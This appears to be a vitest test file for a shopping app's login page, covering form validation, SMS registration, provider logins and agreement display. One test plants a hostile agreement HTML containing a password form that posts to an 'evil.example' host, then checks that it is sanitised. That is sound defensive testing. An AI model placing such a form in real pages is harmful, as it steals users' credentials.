/*
 * Tests the login page from the form checks to the page the user lands on: account login, SMS
 * registration, the phone's provider logins, the agreement texts and the way home. A test prepares
 * storage, server state or scripted provider answers, launches the app on the page, acts through
 * its fields and buttons, then compares toasts, recorded requests, store actions and the page
 * stack. Preparation has to come first, since the page may start a one-click login or leave for
 * another page while it opens. The request log masks credentials, so expected bodies hold a marker
 * in their place.
 */
import { afterEach, describe, expect, it } from 'vitest';
import { REDACTED } from '../../../../sample-server/requestLog';
import { SAMPLE_PROVIDERS, SAMPLE_SMS_CODE } from '../../../../sample-server/fixtures/users';
import { startSession } from '../../../../sample-server/session';
import { api } from '@/net';
import type { LoginScript, TestPlatform } from '@/platform/testing';
import { launchApp, settle, topPageReady, type LaunchedApp, type LaunchOptions } from '@/testing/app';
import { useSampleServer } from '@/testing/sampleServer';
import { PRIVACY_PROMPT } from '@/shell/privacy/prompt';
import { $Cache } from '@/util/cache';
import { PRIVACY_ACCEPTED_KEY, SESSION_KEYS } from '@/base/storageKeys';
import { button, field, lastToast, stack, tap, type } from '@/testing/kit';

const server = useSampleServer();

const LOGIN_URL = '/pages/users/login/index';
const PRODUCT_URL = '/pages/goods_details/index?id=1001';
const PASSWORD = 'Tolvex123';

/**
 * Keeps the latest app so that it is unmounted even when a test fails halfway. It stays undefined
 * if the launch itself throws, hence the optional call in the cleanup.
 */
let launched: LaunchedApp | undefined;
afterEach(() => {
  launched?.unmount();
  launched = undefined;
});

async function openLogin(options: LaunchOptions = {}): Promise<LaunchedApp> {
  // The options are spread after the address, so a caller could open another page, and its storage
  // and hooks reach the launch unchanged.
  launched = await launchApp({ url: LOGIN_URL, ...options });
  return launched;
}

/**
 * Labels are compared after trimming. If no tab fits, nothing is clicked and the mistake shows up
 * in a later step of the test.
 */
async function tab(app: LaunchedApp, label: '登录' | '注册'): Promise<void> {
  [...app.topPage().querySelectorAll<HTMLElement>('[role="tab"]')].find((element) => element.textContent?.trim() === label)?.click();
  await settle(1);
}

/**
 * This toggles the checkbox instead of setting it, so a second call on the same page would take
 * the agreement back.
 */
async function tick(app: LaunchedApp): Promise<void> {
  app.topPage().querySelector<HTMLElement>('.van-checkbox')?.click();
  await settle(1);
}

/** Records the store's commits from now on. */
function commits(app: LaunchedApp): string[] {
  const names: string[] = [];
  // Store actions that ran before this call are not recorded, so call it after the launch and
  // before the step under test. The void drops the number that push returns.
  app.store().$onAction(({ name }) => void names.push(name));
  return names;
}

describe('account login', () => {
  // The accepted demo_buyer in the last row shows that an underscore and ten characters are fine,
  // so the rows above it fail for being empty, for four characters, for a hyphen and for nineteen
  // characters. Its only flaw is the agreement left unticked.
  it.each([
    ['', PASSWORD, true, '请输入账号'],
    ['demo', PASSWORD, true, '请输入正确的账号'],
    ['de-mo1', PASSWORD, true, '请输入正确的账号'],
    ['a_very_long_account', PASSWORD, true, '请输入正确的账号'],
    ['13800138000', '', true, '请输入密码'],
    ['demo_buyer', PASSWORD, false, '请勾选并同意服务协议&隐私条款'],
  ])('refuses account "%s" / password "%s" / ticked %s with "%s" before any request', async (account, password, agreed, message) => {
    const app = await openLogin();
    await type(app, '输入手机号码', account);
    await type(app, '填写登录密码', password);
    if (agreed) await tick(app);
    await tap(app, '登录');
    expect(lastToast(app)).toBe(message);
    expect(server.requests('POST /api/auth/login')).toEqual([]);
    expect(field(app, '输入手机号码').value).toBe(account);
  });

  it('logs in, commits LOGIN, SETUID, UPDATE_USERINFO in order, sends the referrer and pushes the stored page', async () => {
    // The stored referrer 4 has to appear as a number in the request body, and the stored address
    // has to end up on top of the login page.
    const app = await openLogin({ storage: { 'cache:login_back_url': PRODUCT_URL, 'cache:spread': 4 } });
    const committed = commits(app);
    await type(app, '输入手机号码', '13800138000');
    await type(app, '填写登录密码', PASSWORD);
    await tick(app);
    await tap(app, '登录');
    expect(server.requests('POST /api/auth/login').map((request) => request.body)).toEqual([
      { account: '13800138000', password: REDACTED, spread: 4 },
    ]);
    expect(committed).toEqual(['LOGIN', 'SETUID', 'UPDATE_USERINFO']);
    expect(app.store()).toMatchObject({ isLogin: true, uid: 1, isBindPhone: true });
    expect(stack(app)).toEqual([LOGIN_URL, PRODUCT_URL]);
    // The whole storage is searched as one text, so the password would be found under whatever key
    // it was kept. The log must not hold the session token either.
    const stored = JSON.stringify([...app.platform.storageBackend.items]);
    expect(stored).toContain(SESSION_KEYS.token);
    expect(stored + JSON.stringify(app.platform.toasts)).not.toContain(PASSWORD);
    const log = JSON.stringify(server.state.requests);
    expect(log).not.toContain(PASSWORD);
    expect(log).not.toContain(app.store().token);
  });

  it('ticks the agreement from the keyboard, Space and Enter alike, and logs in', async () => {
    const app = await openLogin();
    await type(app, '输入手机号码', 'demo_buyer');
    await type(app, '填写登录密码', PASSWORD);
    const agreement = app.topPage().querySelector<HTMLElement>('[role="checkbox"]');
    // Sends one key to the focused checkbox and returns its state after the page has settled. The
    // event bubbles and can be cancelled, as a real key press does.
    const press = async (key: string) => {
      agreement?.focus();
      agreement?.dispatchEvent(new KeyboardEvent('keydown', { key, bubbles: true, cancelable: true }));
      await settle(1);
      return agreement?.getAttribute('aria-checked');
    };
    expect(agreement?.textContent).toBe('已阅读并同意');
    expect(agreement?.tabIndex).toBe(0);
    // The presses run one after the other: Space ticks, Enter unticks, Enter ticks again and the
    // letter a changes nothing. The box must end ticked, because the login below needs it.
    expect([await press(' '), await press('Enter'), await press('Enter'), await press('a')]).toEqual(['true', 'false', 'true', 'true']);
    await tap(app, '登录');
    expect(app.store().isLogin).toBe(true);
  });

  it('shows the server refusal and keeps the form as typed', async () => {
    const app = await openLogin();
    await type(app, '输入手机号码', 'demo_buyer');
    await type(app, '填写登录密码', 'wrong-one');
    await tick(app);
    await tap(app, '登录');
    expect(lastToast(app)).toBe('账号或密码错误');
    expect(app.store().isLogin).toBe(false);
    expect([field(app, '输入手机号码').value, field(app, '填写登录密码').value]).toEqual(['demo_buyer', 'wrong-one']);
  });
});

describe('registration with an SMS code', () => {
  // The values go in as phone, code, password and repeated password. The fields are found by
  // placeholder, so the registration tab has to be open.
  const fill = async (app: LaunchedApp, [phone, code, password, again]: string[]) => {
    await type(app, '输入手机号码', phone);
    await type(app, '填写验证码', code);
    await type(app, '请设置登录密码', password);
    await type(app, '请再次设置登录密码', again);
  };

  // Each row is right up to the field its message names, which also fixes the order of the checks:
  // the fourth row has a five-character password too, yet the missing code is reported. '12345' is
  // refused for its length and '123456' passes. The agreement is never ticked here, and only the
  // last row, with its fields in order, gets to hear of it.
  it.each([
    [['', '', '', ''], '请输入手机号码'],
    [['12800138000', '', '', ''], '请输入正确的手机号码'],
    [['1380013800', '', '', ''], '请输入正确的手机号码'],
    [['13700000001', '', '12345', ''], '请输入验证码'],
    [['13700000001', '12-3', '12345', ''], '请输入正确的验证码'],
    [['13700000001', '1234', '', ''], '请输入登录密码'],
    [['13700000001', '1234', '12345', '12345'], '登录密码不能少于6位'],
    [['13700000001', '1234', '123456', ''], '请再次输入登录密码'],
    [['13700000001', '1234', '123456', '123457'], '两次输入的登录密码不一致'],
    [['13700000001', '1234', '123456', '123456'], '请勾选并同意服务协议&隐私条款'],
  ])('refuses %j with "%s" before any request', async (values, message) => {
    const app = await openLogin();
    await tab(app, '注册');
    await fill(app, values);
    await tap(app, '注册并登录');
    expect(lastToast(app)).toBe(message);
    expect(server.requests('POST /api/auth/mobile')).toEqual([]);
  });

  it('keeps the number across tabs, sends the code, registers with role "0" and returns home', async () => {
    const app = await openLogin({ storage: { 'cache:spread': 1 } });
    const committed = commits(app);
    await tab(app, '注册');
    await type(app, '输入手机号码', '13700000001');
    // Switching tabs must not clear the phone number, so it is typed on one tab, read on the other
    // and used again after switching back.
    await tab(app, '登录');
    expect(field(app, '输入手机号码').value).toBe('13700000001');
    await tab(app, '注册');
    await tap(app, '获取验证码');
    // Key and code are empty because no picture captcha has been asked for yet.
    expect(server.requests('POST /api/auth/verify').map((request) => request.body)).toEqual([
      { phone: '13700000001', type: 'login', key: '', code: '' },
    ]);
    expect(lastToast(app)).toBe('验证码已发送');
    // The countdown starts at 60 seconds and blocks the button, so a second code can't be
    // requested meanwhile.
    expect(button(app, '重新获取(60s)').disabled).toBe(true);
    await fill(app, ['13700000001', SAMPLE_SMS_CODE, 'secret6', 'secret6']);
    await tick(app);
    await tap(app, '注册并登录');
    expect(server.requests('POST /api/auth/mobile').map((request) => request.body)).toEqual([
      { phone: '13700000001', sms_code: REDACTED, spread: 1, pwd: REDACTED, role: '0' },
    ]);
    expect(committed).toEqual(['LOGIN', 'SETUID', 'UPDATE_USERINFO']);
    expect(app.store().userInfo.phone).toBe('13700000001');
    // No return address was stored in this launch, so the user lands on the home page and the
    // login page is gone from the stack.
    expect(stack(app)).toEqual(['/pages/index/index']);
  });

  it('shows the picture captcha after a refused code request and sends its key and the typed code next', async () => {
    // Plants a code that was sent just now, under the request type and the number. The first
    // request of this test is then already too early and gets refused, which is what brings up the
    // picture.
    server.state.smsCodes.set('login:13700000002', { code: SAMPLE_SMS_CODE, sentAt: Date.now() });
    const app = await openLogin();
    await tab(app, '注册');
    await type(app, '输入手机号码', '13700000002');
    expect(app.topPage().querySelector('.sms-code__picture-row')).toBeNull();
    await tap(app, '获取验证码');
    expect(lastToast(app)).toBe('验证码发送过于频繁，请稍后再试');
    expect(app.topPage().querySelector<HTMLImageElement>('.sms-code__picture img')?.src).toMatch(/^data:image\/svg\+xml;base64,/);
    // The captcha is read from the server's own state, as the picture can't be read here. The
    // entry holds the key that must be sent along and the code to type.
    const [key, code] = [...server.state.captchas][0];
    // The code is typed in lower case and must be accepted all the same, so a capital in the
    // picture may not matter.
    await type(app, '填写验证码', code.toLowerCase(), 1);
    await tap(app, '获取验证码');
    expect(server.requests('POST /api/auth/verify').map((request) => request.body)).toEqual([
      { phone: '13700000002', type: 'login', key: '', code: '' },
      { phone: '13700000002', type: 'login', key, code: REDACTED },
    ]);
    expect(lastToast(app)).toBe('验证码已发送');
    // The picture stays after the code was sent, so it is a refusal that brings it up and a
    // success does not take it away.
    expect(app.topPage().querySelector('.sms-code__picture-row')).not.toBeNull();
  });
});

describe('a login while one is out', () => {
  it.each([
    ['登录', '登录', 'POST /api/auth/login', ['13800138000', PASSWORD]],
    ['注册', '注册并登录', 'POST /api/auth/mobile', ['13700000003', SAMPLE_SMS_CODE, 'secret6', 'secret6']],
  ])('on the "%s" tab three fast taps on "%s" send one request and show that it is working', async (tabLabel, label, route, values) => {
    // The registration row needs a valid code without going through the request button; the login
    // row doesn't use it.
    server.state.smsCodes.set('login:13700000003', { code: SAMPLE_SMS_CODE, sentAt: Date.now() });
    const app = await openLogin();
    if (tabLabel === '注册') await tab(app, '注册');
    const placeholders = tabLabel === '注册' ? ['输入手机号码', '填写验证码', '请设置登录密码', '请再次设置登录密码'] : ['输入手机号码', '填写登录密码'];
    // Placeholders and values are matched by position, so both lists have to keep the same order.
    for (const [at, placeholder] of placeholders.entries()) await type(app, placeholder, values[at]);
    await tick(app);
    // The clicks follow each other without a wait, so the later two meet a login that is still
    // out. Using tap would let the page settle in between, and each tap would find it idle again.
    for (let taps = 0; taps < 3; taps += 1) button(app, label).click();
    expect(app.platform.loadingShown).toBe(true);
    await settle();
    expect(server.requests(route)).toHaveLength(1);
    // The loading sign has to go once the answer is in, or it would stay over the page the user is
    // taken to.
    expect(app.platform.loadingShown).toBe(false);
    expect(app.store().isLogin).toBe(true);
  });

  it('allows another try once a refused login is back', async () => {
    const app = await openLogin();
    await type(app, '输入手机号码', 'demo_buyer');
    await type(app, '填写登录密码', 'wrong-one');
    await tick(app);
    // These two clicks count as one request and the later tap as the second. The total of two thus
    // shows both that the lock holds while a login is out and that a refusal releases it.
    button(app, '登录').click();
    button(app, '登录').click();
    await settle();
    expect(lastToast(app)).toBe('账号或密码错误');
    await tap(app, '登录');
    expect(server.requests('POST /api/auth/login')).toHaveLength(2);
  });
});

/** Answers of the sample providers: WeChat proves the phoneless user, Apple the demo user. */
const SAMPLE_SCRIPTS: Partial<Record<'weixin' | 'apple' | 'univerify', LoginScript>> = {
  weixin: { login: { authResult: { code: SAMPLE_PROVIDERS.wechatCode } }, profile: { userInfo: { openId: SAMPLE_PROVIDERS.wechatOpenId, nickName: '微信用户' } } },
  apple: { login: { authResult: { identityToken: SAMPLE_PROVIDERS.appleIdentityToken } }, profile: { userInfo: { openId: SAMPLE_PROVIDERS.appleOpenId } } },
  univerify: {
    preLogin: true,
    login: { authResult: { access_token: SAMPLE_PROVIDERS.univerify.access_token, openid: SAMPLE_PROVIDERS.univerify.openid } },
    phoneNumber: SAMPLE_PROVIDERS.univerify.phone,
  },
};

/** The app on a phone whose login providers answer as scripted; the privacy prompt was accepted before. */
function onPhone(
  os: 'ios' | 'android',
  scripts: TestPlatform['loginAnswers'],
  { providers = [], storage = {} }: { providers?: TestPlatform['loginProviders']; storage?: Record<string, unknown> } = {},
): LaunchOptions {
  return {
    system: { platform: os },
    storage: { [PRIVACY_ACCEPTED_KEY]: PRIVACY_PROMPT.version, ...storage },
    // The hook sets providers and answers before the page opens, since a phone starts its
    // one-click login without any tap.
    before: (platform) => {
      platform.loginProviders = providers;
      platform.loginAnswers = scripts;
    },
  };
}

const otherButtons = (app: LaunchedApp) =>
  [...app.topPage().querySelectorAll('.other-logins__button')].map((element) => element.getAttribute('aria-label'));

describe('the other ways to log in', () => {
  // The web row expects null, meaning that the whole block is missing and not just empty. Apple
  // appears only on iOS with the provider listed: Android with the same provider does not offer
  // it. The phones have no scripted answers, so the step started on opening fails and leaves the
  // toast checked below.
  it.each([
    ['web', [], null, []],
    ['android', ['apple'], ['微信登录', '本机号码一键登录'], ['univerify:preLogin']],
    ['ios', ['weixin'], ['微信登录', '本机号码一键登录'], ['univerify:preLogin']],
    ['ios', ['weixin', 'apple'], ['微信登录', '本机号码一键登录', '通过Apple登录'], ['univerify:preLogin']],
  ] as const)('on %s with the providers %j show %j and start %j', async (os, providers, buttons, steps) => {
    const app = await openLogin(os === 'web' ? {} : onPhone(os, {}, { providers: [...providers] }));
    expect(app.topPage().querySelector('.other-logins') ? otherButtons(app) : null).toEqual(buttons);
    expect(app.platform.loginSteps).toEqual(steps);
    if (os !== 'web') expect(lastToast(app)).toBe('登录失败,请检查是否开启数据流量');
  });

  it('starts no one-click login for a logged-in user', async () => {
    // The session is made directly on the server and its token put in storage, so the app starts
    // logged in and must leave the one-click login alone.
    const { token } = startSession(server.state, server.state.users[1]);
    const app = await openLogin(onPhone('ios', SAMPLE_SCRIPTS, { storage: { [SESSION_KEYS.token]: token } }));
    expect(app.platform.loginSteps).toEqual([]);
  });

  it('logs a guest in at once by the one-click login, with the styled authorisation page, and returns', async () => {
    const app = await openLogin(onPhone('android', SAMPLE_SCRIPTS, { storage: { 'cache:login_back_url': '/pages/user/index' } }));
    // No button is tapped: opening the page runs the three steps in this order, and the number is
    // fetched only after the login step has given its token.
    expect(app.platform.loginSteps).toEqual(['univerify:preLogin', 'univerify:login', 'univerify:phoneNumber']);
    expect(app.platform.univerifyStyles).toEqual([
      {
        authButton: { normalColor: '#ff8e3c', title: '本机号码一键登录' },
        privacyTerms: { defaultCheckBoxState: false },
        otherLoginButton: { visible: true, title: '账号密码登录' },
      },
    ]);
    // The body joins two provider answers, the token and id from the login step and the phone from
    // the number step.
    expect(server.requests('POST /api/auth/outhlogin').map((request) => request.body)).toEqual([{ ...SAMPLE_PROVIDERS.univerify, access_token: REDACTED }]);
    expect(app.store().uid).toBe(1);
    expect(app.platform.authViewOpen).toBe(false);
    // Returning to this page leaves no login page beneath it, unlike the product page, which is
    // pushed on top.
    expect(stack(app)).toEqual(['/pages/user/index']);
  });

  it('leaves the one-click login at each failing step as the user should see it', async () => {
    // Three apps run in turn within this test. The first two are unmounted by hand, since the
    // variable for the cleanup holds only the latest one. Choosing another way is no error to the
    // user, so the view closes without a toast.
    const refusedLogin = await openLogin(onPhone('ios', { univerify: { ...SAMPLE_SCRIPTS.univerify, login: new Error('user chose another way') } }));
    expect(refusedLogin.platform.authViewOpen).toBe(false);
    expect(refusedLogin.platform.toasts).toEqual([]);
    refusedLogin.unmount();

    const noNumber = await openLogin(onPhone('ios', { univerify: { ...SAMPLE_SCRIPTS.univerify, phoneNumber: new Error('verification refused') } }));
    expect(lastToast(noNumber)).toBe('verification refused');
    // Without a phone number there is nothing to prove, so the server must not have been asked at
    // all by now.
    expect(server.requests('POST /api/auth/outhlogin')).toEqual([]);
    noNumber.unmount();

    const wrongNumber = await openLogin(onPhone('ios', { univerify: { ...SAMPLE_SCRIPTS.univerify, phoneNumber: '13900000000' } }));
    expect(lastToast(wrongNumber)).toBe('本机号码校验失败');
    // After a wrong number the authorisation view stays open, while a refused login step closes
    // it.
    expect(wrongNumber.platform.authViewOpen).toBe(true);
    expect(wrongNumber.store().isLogin).toBe(false);
  });

  it('asks for the agreement before a WeChat or Apple login and calls no provider without it', async () => {
    const app = await openLogin(onPhone('ios', { weixin: SAMPLE_SCRIPTS.weixin }, { providers: ['apple'] }));
    // Opening the page has already recorded a step of the one-click login. Clearing the list makes
    // the final check speak about the two taps alone.
    app.platform.loginSteps = [];
    for (const label of ['微信登录', '通过Apple登录']) {
      await tap(app, label);
      expect(lastToast(app)).toBe('请勾选并同意服务协议&隐私条款');
    }
    expect(app.platform.loginSteps).toEqual([]);
  });

  it('sends the WeChat credential with the profile and takes a user without a phone to the phone binding, keeping the return page', async () => {
    const app = await openLogin(onPhone('android', { weixin: SAMPLE_SCRIPTS.weixin }, { storage: { 'cache:login_back_url': PRODUCT_URL } }));
    const committed = commits(app);
    await tick(app);
    await tap(app, '微信登录');
    // The code from the provider's login step travels as the credential, while the field named
    // code stays empty. The profile is passed on as the provider gave it.
    expect(server.requests('POST /api/auth/app/wechat').map((request) => request.body)).toEqual([
      { userInfo: { openId: SAMPLE_PROVIDERS.wechatOpenId, nickName: '微信用户' }, phone: '', code: '', credential: REDACTED },
    ]);
    expect(committed).toEqual(['LOGIN', 'SETUID', 'UPDATE_USERINFO']);
    expect(app.store()).toMatchObject({ isLogin: true, uid: 2 });
    expect(app.platform.loadingShown).toBe(false);
    expect(stack(app)).toEqual(['/pages/users/user_phone/index']);
    // The return address must survive the detour, as the user has not been taken there yet. The
    // binding page replaces the login page in the stack.
    expect($Cache.get('login_back_url')).toBe(PRODUCT_URL);
  });

  it('returns after an Apple login of a user with a phone', async () => {
    const app = await openLogin(onPhone('ios', { apple: SAMPLE_SCRIPTS.apple }, { providers: ['apple'], storage: { 'cache:login_back_url': PRODUCT_URL } }));
    await tick(app);
    await tap(app, '通过Apple登录');
    // Only the credential is compared here; the remaining fields of the body are left open.
    expect(server.requests('POST /api/auth/app/apple')[0].body).toMatchObject({ credential: REDACTED });
    expect(stack(app)).toEqual([LOGIN_URL, PRODUCT_URL]);
  });

  // The first script fails at the login step, the second one step later at the profile. The other
  // answers are kept, so each case has one cause and neither reaches the server.
  it.each([
    [{ ...SAMPLE_SCRIPTS.weixin, login: new Error('cancelled') }, '登录失败'],
    [{ ...SAMPLE_SCRIPTS.weixin, profile: new Error('refused') }, '获取用户信息失败'],
  ])('stops a refused WeChat step with its toast and stores nothing', async (script, message) => {
    const app = await openLogin(onPhone('android', { weixin: script }));
    await tick(app);
    await tap(app, '微信登录');
    // The last toast is taken because the one-click login, which has no script here, has already
    // shown its own on opening. The whole object is compared, so the duration of 2000 counts too.
    expect(app.platform.toasts.at(-1)).toEqual({ title: message, duration: 2000 });
    expect(app.platform.loadingShown).toBe(false);
    expect(server.requests('POST /api/auth/app/wechat')).toEqual([]);
    expect(app.store().isLogin).toBe(false);
  });

  it('shows the server refusal of a forged WeChat credential in the dialog "提示"', async () => {
    // Both provider steps succeed with this script, so only the server can refuse the code. Its
    // message then appears in the dialog behind a fixed prefix, not as a toast.
    const forged = { ...SAMPLE_SCRIPTS.weixin, login: { authResult: { code: 'made-up' } } };
    const app = await openLogin(onPhone('android', { weixin: forged }));
    await tick(app);
    await tap(app, '微信登录');
    expect(app.platform.modals).toEqual([{ title: '提示', content: '错误信息微信授权失败，请重试' }]);
    expect(app.store().isLogin).toBe(false);
  });
});

describe('the sample provider logins', () => {
  it.each([
    ['a profile alone', { userInfo: { openId: SAMPLE_PROVIDERS.wechatOpenId }, credential: '' }],
    ['a credential with a profile of someone else', { userInfo: { openId: SAMPLE_PROVIDERS.appleOpenId }, credential: SAMPLE_PROVIDERS.wechatCode }],
    ["Apple's token at WeChat", { userInfo: {}, credential: SAMPLE_PROVIDERS.appleIdentityToken }],
  ])('refuse %s', async (_, data) => {
    await openLogin();
    // The server goes by the credential and not by the openId in the profile: a missing,
    // mismatched or foreign credential ends in the same message. The call rejects with the plain
    // text itself, not with an Error object, which is why toBe fits.
    await expect(api.bags.public.wechatAppAuth({ phone: '', code: '', ...data })).rejects.toBe('微信授权失败，请重试');
  });
});

describe('the page opened while logged in', () => {
  // User 0 has a phone number and goes straight home; user 1 has none and is sent to bind one
  // first. In both cases the login page must not stay in the stack.
  it.each([
    [0, '/pages/index/index'],
    [1, '/pages/users/user_phone/index'],
  ])('for the sample user %i goes to %s', async (index, expected) => {
    const { token } = startSession(server.state, server.state.users[index]);
    const app = await openLogin({ storage: { [SESSION_KEYS.token]: token } });
    expect(stack(app)).toEqual([expected]);
  });
});

describe('the agreement', () => {
  it('shows the service or privacy text of the configuration, and the browser back closes it', async () => {
    const app = await openLogin();
    await tap(app, '《隐私条款》');
    expect(app.topPage().querySelector('.agreement h2')?.textContent).toBe('隐私政策');
    expect(app.topPage().querySelector('.agreement__content')?.textContent).toContain('我们仅为提供服务收集必要的信息');
    await tap(app, '关闭');
    await tap(app, '《用户协议》');
    expect(app.topPage().querySelector('.agreement h2')?.textContent).toBe('服务协议');
    // An open agreement takes up one step of the browser history, so going back closes the text
    // and the login page stays where it was.
    app.platform.address.userBack();
    await settle();
    expect(app.topPage().querySelector('.agreement')).toBeNull();
    expect(stack(app)).toEqual([LOGIN_URL]);
  });

  it('keeps the text of a hostile agreement and drops its form, style and outside link', async () => {
    // The text is placed in the server's configuration before the launch, so that the page gets it
    // by the usual way.
    server.state.siteConfig.sys_service_agree =
      '<style>.agreement{display:none}</style><p style="position:fixed;inset:0">条款正文</p>' +
      '<form action="https://evil.example/steal" method="post"><input name="pwd" placeholder="请输入密码"><button>确认</button></form>' +
      '<a href="https://evil.example/">查看详情</a><iframe src="https://evil.example/"></iframe>';
    const app = await openLogin();
    await tap(app, '《用户协议》');
    const content = app.topPage().querySelector('.agreement__content');
    expect(content?.textContent).toContain('条款正文');
    // The list ends with [style], so an inline style left on the kept paragraph fails the check as
    // well as a left element does.
    expect(content?.querySelector('form, input, button, style, a, iframe, [style]')).toBeNull();
    expect(content?.innerHTML).not.toContain('evil.example');
  });
});

describe('the way back to browsing', () => {
  it('offers a guest sent here by the tab "我的" the way home, which opens the bags home; a page under it offers none', async () => {
    launched = await launchApp();
    // The search is limited to the tab bar, so that the same word elsewhere on the page can't be
    // tapped by mistake.
    await tap(launched, '我的', launched.root.querySelector('.tabbar') as HTMLElement);
    // The member centre loads, sends the guest to login, and the login page loads.
    await topPageReady(launched.platform);
    await topPageReady(launched.platform);
    expect(stack(launched)).toEqual([LOGIN_URL]);
    await tap(launched, '首页');
    // The home page replaces the login page instead of being put on top, so going back can't
    // return the guest to the login.
    expect(stack(launched)).toEqual(['/pages/index/index']);

    // This time the login page is opened on top of the home page, so the normal way back exists
    // and no extra button is wanted.
    launched.platform.nav.navigateTo(LOGIN_URL);
    await settle();
    // The lookup throws when no button has the label, so the throw itself is the proof that the
    // button is missing.
    expect(() => button(launched as LaunchedApp, '首页')).toThrow();
  });
});
